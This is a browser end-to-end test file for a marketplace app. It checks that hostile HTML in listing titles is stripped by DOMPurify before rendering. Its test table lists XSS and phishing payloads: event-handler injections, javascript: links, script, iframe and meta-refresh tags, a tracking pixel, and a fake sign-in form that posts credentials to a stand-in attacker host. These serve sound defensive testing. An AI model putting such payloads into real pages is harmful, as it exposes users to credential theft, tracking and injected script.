// Hostile listing titles in Chromium against the real server. Each title of the
// table is stored as a listing of a demo seller (written with admin rights, as a
// seller's own app would store any text it is given), and the built app opens
// that listing's screen: the real screen hands the title to the real rich-text
// component, which sanitizes it with DOMPurify over Chromium's own parser and
// renders it. The test then reads the title's DOM: only the allowed bare
// markup is left, no element has an attribute, nothing of the markup ran (the
// handlers would set window.__pwned) and no picture was fetched from the
// tracker's host.
import { randomBytes } from 'node:crypto';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Item } from '../../src/core/records.js';
import {
  adminGet,
  adminRemove,
  adminSet,
  demoAccounts,
  openApp,
  screen,
  screenshot,
  waitForScreen,
  type AppPage,
  sharedBrowser,
} from './helpers.js';

const browser = sharedBrowser();
const run = randomBytes(3).toString('hex');
const TRACKER_HOST = 'tracker.invalid';
const ALLOWED = new Set(['B', 'STRONG', 'I', 'EM', 'U', 'S', 'SMALL', 'SUB', 'SUP', 'SPAN', 'BR', 'P', 'H1', 'H2', 'H3', 'H4', 'H5', 'H6', 'UL', 'OL', 'LI']);

/** [case, stored title, the title's HTML as rendered]; every title keeps a word to wait for. */
const CASES: [string, string, string][] = [
  ['simple markup', 'iPhone <b>13</b> <i>Pro</i> <u>new</u><br><small>boxed</small>', 'iPhone <b>13</b> <i>Pro</i> <u>new</u><br><small>boxed</small>'],
  ['headings, paragraphs and lists', '<h3>Samsung</h3><p>A52</p><ul><li>128GB</li></ul>', '<h3>Samsung</h3><p>A52</p><ul><li>128GB</li></ul>'],
  [
    'a full-screen fake sign-in form',
    `<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="https://${TRACKER_HOST}/steal" method="post"><h2>Sign in</h2><input name="email"><input type="password" name="password"><button>Log in</button></form></div>Nokia 3310`,
    '<h2>Sign in</h2>Log inNokia 3310',
  ],
  ['style and class on kept markup', '<b style="font-size:200px;color:red" class="ion-hide" id="t" data-x="1" aria-hidden="true">Oppo</b> A5', '<b>Oppo</b> A5'],
  ['a customized built-in element', '<b is="x-phish">Vivo</b> Y20', '<b>Vivo</b> Y20'],
  ['a tracking picture', `Xiaomi <img src="https://${TRACKER_HOST}/pixel.gif?seller=1"> Redmi`, 'Xiaomi  Redmi'],
  ['a picture with an error handler', '<img src="nowhere.png" onerror="window.__pwned=\'img\'">Huawei P30', 'Huawei P30'],
  ['handlers on kept markup', '<b onclick="window.__pwned=\'click\'" onmouseover="window.__pwned=\'over\'">Sony</b> Xperia', '<b>Sony</b> Xperia'],
  ['a link and a script link', '<a href="https://evil.example">Google</a> <a href="javascript:window.__pwned=\'link\'">Pixel</a>', 'Google Pixel'],
  ['a script', 'Realme<script>window.__pwned = "script"</script> C55', 'Realme C55'],
  ['a style sheet', '<style>body { display: none } .item-title { position: fixed }</style>OnePlus 9', 'OnePlus 9'],
  ['svg with a load handler', '<svg onload="window.__pwned=\'svg\'"><a href="javascript:window.__pwned=\'svg-link\'"><text>x</text></a></svg>Motorola G', 'Motorola G'],
  ['an iframe', '<iframe srcdoc="<script>parent.__pwned=\'frame\'</script>" src="https://evil.example">frame</iframe>LG Velvet', 'LG Velvet'],
  ['an element that fires on its own', '<details open ontoggle="window.__pwned=\'toggle\'"><summary>Asus</summary></details> Zenfone', 'Asus Zenfone'],
  ['math, object and embed', '<math><mi>x</mi></math><object data="x.swf">Honor</object><embed src="x.swf"> 90', 'Honor 90'],
  ['a refresh and a base address', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">ZTE Blade', 'ZTE Blade'],
  ['Khmer text in markup', '<b>ទូរស័ព្ទ</b>ថ្មី <a href="https://evil.example">ស្អាត</a>', '<b>ទូរស័ព្ទ</b>ថ្មី ស្អាត'],
];

const key = (index: number) => `-E2eRt${index}x${run}`.padEnd(20, '0').slice(0, 20);
const detailPath = (id: string) => `/app/items/search-detail/${id}`;

let app: AppPage;
const requested: string[] = [];

beforeAll(async () => {
  const [seller] = demoAccounts();
  const items = (await adminGet<Record<string, Item> | null>('items')) ?? {};
  const model = Object.values(items).find((item) => item.status);
  if (!model) throw new Error('The demo data holds no active listing.');
  const record = await adminGet<{ name: string; phonenumber: string }>(`users/${seller.uid}`);
  const base: Item = {
    ...model,
    user: { id: seller.uid, name: record.name, email: seller.email, phonenumber: record.phonenumber },
    userId: seller.uid,
    views: 0,
    createdDate: new Date().toISOString(),
  };
  await Promise.all(CASES.map(([, title], index) => adminSet(`items/${key(index)}`, { ...base, title })));
  app = await openApp(browser(), '/app/home');
  app.page.on('request', (request) => requested.push(request.url()));
});

afterAll(async () => {
  await app?.close();
  await Promise.all(CASES.map((_case, index) => adminRemove(`items/${key(index)}`).catch(() => undefined)));
});

describe('hostile listing titles', () => {
  it.each(CASES.map(([name, title, html], index) => ({ name, title, html, index })))('$name: only bare text markup is shown', async ({ name, html, index }) => {
    const { page } = app;
    requested.length = 0;
    await page.goto(`${new URL(page.url()).origin}${detailPath(key(index))}`);
    const detail = await waitForScreen(page, 'app.itemssearchdetail');
    const title = detail.locator('.item-title');
    await expect.poll(() => title.innerHTML(), { timeout: 20_000 }).toBe(html);
    // Handlers that fire later (a failed picture, a toggled element) have had their turn.
    await page.waitForTimeout(300);

    const rendered = await title.evaluate((element) => ({
      tags: Array.from(element.querySelectorAll('*')).map((child) => child.tagName),
      attributes: Array.from(element.querySelectorAll('*')).flatMap((child) => child.getAttributeNames()),
      pwned: (window as unknown as { __pwned?: unknown }).__pwned ?? null,
      bodyShown: getComputedStyle(document.body).display !== 'none',
      titlePosition: getComputedStyle(element).position,
    }));
    // Nothing ran, nothing was fetched, no rule of the markup applies.
    expect(rendered.pwned).toBeNull();
    expect(requested.filter((url) => url.includes(TRACKER_HOST))).toEqual([]);
    expect(rendered.bodyShown).toBe(true);
    expect(rendered.titlePosition).toBe('static');
    expect(rendered.tags.filter((tag) => !ALLOWED.has(tag))).toEqual([]);
    expect(rendered.attributes).toEqual([]);
    // The rest of the screen is reachable: nothing of the title lies over the price row.
    const priceRow = screen(page, 'app.itemssearchdetail').locator('.price-row');
    await priceRow.scrollIntoViewIfNeeded();
    const onTop = await priceRow.evaluate((row) => {
      const box = row.getBoundingClientRect();
      const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
      return !!hit && row.contains(hit);
    });
    expect(onTop).toBe(true);
    if (name === 'a full-screen fake sign-in form') await screenshot(page, 'detail-hostile-title');
  });
});
